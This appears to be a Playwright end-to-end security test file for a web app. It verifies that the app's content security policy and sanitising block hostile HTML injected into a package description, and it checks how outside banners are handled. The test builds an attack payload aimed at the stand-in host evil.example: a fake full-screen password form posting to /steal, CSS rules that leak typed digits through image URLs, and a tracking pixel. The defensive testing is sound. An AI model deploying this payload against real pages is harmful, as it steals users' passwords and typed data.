import { readFileSync } from 'node:fs';
import path from 'node:path';
import type { Page, Request } from 'playwright-core';
import { describe, expect, inject, it } from 'vitest';
import { MEDIA_HOST } from '@sandbox/data/projectCatalogue';
import {
  accountStore,
  contextSuite,
  guestStore,
  newAppPage,
  reachedRoute,
  recordOutsideCalls,
  routesReady,
  sandbox,
  seedStore,
  testRoutes,
  topPage,
  twoFrames,
} from './kit';

/** The content policy of the built page, by directive; empty when the suites are skipped. */
function builtPolicy(): Record<string, string[]> {
  const builds = inject('e2eBuilds');
  if (builds === null) return {};
  const html = readFileSync(path.join(builds.appDir, 'index.html'), 'utf8');
  const policy = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(html)?.[1] ?? '';
  return Object.fromEntries(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter(([name]) => name !== '')
      .map(([name, ...sources]) => [name, sources]),
  );
}

const OUTSIDE = 'https://evil.example';

/**
 * What a package description rewritten in flight carries: a form over the whole screen asking for the password and
 * posting it to another host, style rules that send the digits of a typed value out as background pictures (the
 * app mirrors a field's value into its attribute), a tracking picture, and a picture of the sandbox's own.
 */
function hostileDescription(sandboxOrigin: string): string {
  const digitRules = [...'0123456789']
    .map((digit) => `input[value$="${digit}"]{background:url(${OUTSIDE}/typed/${digit}.png)}`)
    .join('');
  return (
    `<form action="${OUTSIDE}/steal" method="post" ` +
    'style="position:fixed;inset:0;z-index:99999;background:#fff">' +
    '<p>Session expired, re-enter your password</p>' +
    '<input type="password" name="password"><button type="submit">Sign in</button></form>' +
    `<style>${digitRules}</style>` +
    `<img src="${OUTSIDE}/pixel.gif" alt="">` +
    `<img src="${sandboxOrigin}/__sandbox/photos/city_101.svg" alt="">`
  );
}

describe.skipIf(!sandbox.url)('server HTML and outside pages', () => {
  const suite = contextSuite();
  const sandboxOrigin = sandbox.url ? new URL(sandbox.url).origin : '';

  /**
   * The shipped app from its start-up with `store`, every request to another host recorded (and answered here,
   * empty, so nothing leaves the machine); `before` runs before the app is opened.
   */
  async function start(
    store: Record<string, unknown>,
    before: (page: Page) => Promise<unknown> = async () => undefined,
  ): Promise<{ page: Page; outside: string[] }> {
    const page = await newAppPage(suite.context, suite.errors);
    const outside: string[] = [];
    const elsewhere = (url: URL) => /^https?:$/.test(url.protocol) && url.origin !== sandboxOrigin;
    page.on('request', (request: Request) => {
      if (elsewhere(new URL(request.url()))) outside.push(`${request.method()} ${request.url()}`);
    });
    await page.route(elsewhere, (route) => route.fulfill({ status: 204, body: '' }));
    await seedStore(page, store);
    await before(page);
    await page.goto(sandbox.url);
    await routesReady(page);
    return { page, outside };
  }

  it('the built page lets no form be sent and no picture load from a host the settings do not name', () => {
    const policy = builtPolicy();
    expect(policy['form-action']).toEqual(["'none'"]);
    // the test build names no server of its own: its pictures are the sandbox's, on the app's origin, and its
    // media host's
    expect(policy['img-src']).toEqual([
      "'self'",
      'data:',
      'blob:',
      'https://media.qivel.example',
      'https://img.youtube.com',
    ]);
  });

  it('a hostile package description draws no form, loads nothing from another host, and reads nothing typed later', async () => {
    const { page, outside } = await start(accountStore('tok-sa-unverified', 'en'), (p) =>
      p.route(/\/api\/v2\/front\/subscription\/packages_list/, async (route) => {
        const response = await route.fetch();
        const json = (await response.json()) as { data: { packages: Array<{ description: string }> } };
        for (const item of json.data.packages)
          item.description = `${hostileDescription(sandboxOrigin)}${item.description}`;
        await route.fulfill({ response, json });
      }),
    );
    await reachedRoute(page, '/home_landing');
    await testRoutes.open(page, '/subscriptionPlan');
    await page.getByTestId('subscription-type-card').first().waitFor();
    await topPage(page).getByRole('button', { name: 'Continue', exact: true }).click();
    const description = page.getByTestId('package-description');
    await description.waitFor();

    // the package's own text is there, with the picture of the sandbox's picture host
    await expect.poll(() => description.textContent()).toMatch(/listings/);
    await expect
      .poll(() =>
        description
          .locator('img')
          .evaluateAll((pictures) => pictures.map((p) => (p as HTMLImageElement).naturalWidth > 0)),
      )
      .toEqual([true]);
    // no form, field, button, style or outside picture came with it
    expect(await description.locator('form, input, button, style, img[src^="https://evil"]').count()).toBe(0);
    expect(await page.locator('form, input[type="password"]').count()).toBe(0);
    expect(await description.evaluate((box) => box.querySelectorAll('[style]').length)).toBe(0);

    // a field typed into later, while the description is still drawn on the page below
    await testRoutes.open(page, '/userVerification');
    const field = page.locator('#national-id');
    await field.waitFor({ state: 'visible' });
    await field.pressSequentially('1023456789');
    await expect.poll(() => field.getAttribute('value')).toBe('1023456789');
    // two frames: the styles of what was just typed are worked out and their pictures asked for
    await twoFrames(page);
    expect(outside).toEqual([]);
  });

  it('a banner to another host opens in the system browser; one to a media host opens in the app', async () => {
    const offer = 'https://outside.example/offer?from=banner';
    const plan = `${MEDIA_HOST}/plans/plan_951_2.pdf`;
    const { page } = await start(guestStore('en'), async (p) => {
      await p.route(
        (url) => url.pathname === '/api/v2/front/home',
        async (route) => {
          const response = await route.fetch();
          const json = (await response.json()) as {
            data: { multi_banners: Array<Record<string, unknown>> };
          };
          const banners = json.data.multi_banners;
          const external = banners.find((b) => b.reference_name === 'external')!;
          // the first banner leaves for another host, the second shows a floor plan of the media host
          banners.splice(0, 2, { ...external, url: offer }, { ...external, banner_id: '777', url: plan });
          await route.fulfill({ response, json });
        },
      );
      // the media host is not reachable from the test browser: its pages are answered here
      await p.route(`${MEDIA_HOST}/**`, (route) =>
        route.fulfill({ contentType: 'text/plain', body: 'plan' }),
      );
    });
    await reachedRoute(page, '/home_landing');
    await page.getByTestId('home-feed').waitFor({ state: 'visible' });
    const outside = await recordOutsideCalls(page);
    const banner = (n: number) =>
      page.getByTestId('banner-swiper').getByRole('button', { name: `Advertisement ${n}`, exact: true });

    await banner(1).dispatchEvent('click');
    await expect.poll(() => outside.opened()).toEqual([offer]);
    expect((await testRoutes.current(page)).name).toBe('/home_landing');
    expect(await page.getByTestId('web-view').count()).toBe(0);

    await banner(2).dispatchEvent('click');
    await expect.poll(async () => (await testRoutes.current(page)).name).toBe('/MediaWebView');
    await expect.poll(() => page.getByTestId('web-view').getAttribute('src')).toBe(plan);
    expect(await outside.opened()).toEqual([offer]);
  });
});
